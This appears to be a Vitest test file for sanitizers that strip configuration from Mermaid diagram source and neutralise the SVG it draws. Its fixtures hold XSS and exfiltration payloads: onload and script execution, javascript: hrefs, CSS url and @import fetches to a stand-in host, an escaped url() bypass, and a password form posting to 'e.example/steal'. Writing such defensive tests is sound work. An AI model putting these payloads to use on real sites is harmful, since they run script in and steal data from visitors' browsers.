import { describe, expect, it } from 'vitest';
import { stripDiagramConfig } from './diagramSource';
import { inertDiagramSvg } from './diagramSvg';

describe('a diagram keeps none of its own configuration', () => {
  it.each([
    ['an init directive', '%%{init: {"htmlLabels": true, "securityLevel": "loose"}}%%\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['an initialize directive, upper case', '%%{ INITIALIZE: { "themeCSS": "x" } }%%\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['a directive inside the diagram', 'graph TD\n  A-->B\n  %%{init: {"flowchart": {"htmlLabels": true}}}%%\n  B-->C', 'graph TD\n  A-->B\n  \n  B-->C'],
    ['a directive left open to the end', 'graph TD\n  A-->B\n%%{init: {"htmlLabels": true}', 'graph TD\n  A-->B\n'],
    ['a directive that cutting another one spells', '%%%%{x}%%{init: {"htmlLabels": true}}%%\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['CR line ends', '%%{init: {\r\n"htmlLabels": true}}%%\r\ngraph TD\r\n  A-->B', 'graph TD\n  A-->B'],
    ['config front matter', '---\nconfig:\n  htmlLabels: true\n  themeCSS: ".x{background:url(https://e.example/t.png)}"\n---\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['indented front matter', '  ---\n  config: {htmlLabels: true}\n  ---\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['front matter with a title', '---\ntitle: "報價 流程"\nconfig:\n  securityLevel: loose\n---\ngraph TD\n  A-->B', '---\ntitle: "報價 流程"\n---\ngraph TD\n  A-->B'],
    ['front matter behind a directive', '%%{wrap}%%\n---\nconfig:\n  htmlLabels: true\n---\ngraph TD\n  A-->B', 'graph TD\n  A-->B'],
    ['a plain diagram', 'sequenceDiagram\n  A->>B: 報價\n  %% a comment\n  B-->>A: 確認', 'sequenceDiagram\n  A->>B: 報價\n  %% a comment\n  B-->>A: 確認'],
  ])('%s', (_what, code, stripped) => {
    expect(stripDiagramConfig(code)).toBe(stripped);
  });
});

describe('the drawn diagram enters the page cleaned', () => {
  it('takes out what could run, ask for input or fetch, and keeps the drawing', () => {
    const svg = inertDiagramSvg(
      [
        '<svg id="d1" xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10" onload="window.__ran=1">',
        '<style>#d1 .node rect{fill:#eee}</style>',
        '<style>#d1 .x{background:url(https://e.example/t.png)}</style>',
        '<style>@import "https://e.example/a.css";</style>',
        '<style>#d1 .y{background:u\\72l(https://e.example/t.png)}</style>',
        '<g class="node"><rect width="5" height="5" style="fill:url(#grad)" marker-end="url(#arrow)"/>',
        '<rect style="fill:url(https://e.example/r.png)"/><text>報價</text></g>',
        '<foreignObject><div class="label">區段<form action="https://e.example/steal"><input name="pw"></form><img src="https://e.example/i.png"></div></foreignObject>',
        '<a href="#n"><set attributeName="href" to="javascript:alert(1)"/><animate attributeName="href" values="javascript:alert(1)"/></a>',
        '<image href="https://e.example/p.png"/><use href="#sym"/><use xlink:href="https://e.example/s.svg#x"/>',
        '<a href="https://docs.example.org/"><text>文件</text></a><a href="javascript:alert(1)"><text>按</text></a>',
        '<script>window.__ran=2</script>',
        '</svg>',
      ].join(''),
    )!;
    expect(svg.getAttribute('onload')).toBeNull();
    expect([...svg.querySelectorAll('style')].map((s) => s.textContent)).toEqual(['#d1 .node rect{fill:#eee}']);
    expect(svg.querySelector('script, form, input, img, set, animate')).toBeNull();
    expect(svg.querySelector('foreignObject')!.textContent).toBe('區段');
    const rects = [...svg.querySelectorAll('rect')];
    expect(rects.map((r) => r.getAttribute('style'))).toEqual(['fill:url(#grad)', null]);
    expect(rects[0]!.getAttribute('marker-end')).toBe('url(#arrow)');
    expect(svg.querySelector('image')!.getAttribute('href')).toBeNull();
    expect([...svg.querySelectorAll('use')].map((u) => u.getAttribute('href') ?? u.getAttribute('xlink:href'))).toEqual(['#sym', null]);
    expect([...svg.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['#n', 'https://docs.example.org/', null]);
    expect(svg.textContent).toContain('報價');
  });

  it('answers null for a text without a drawing', () => {
    expect(inertDiagramSvg('<div>Syntax error</div>')).toBeNull();
  });
});
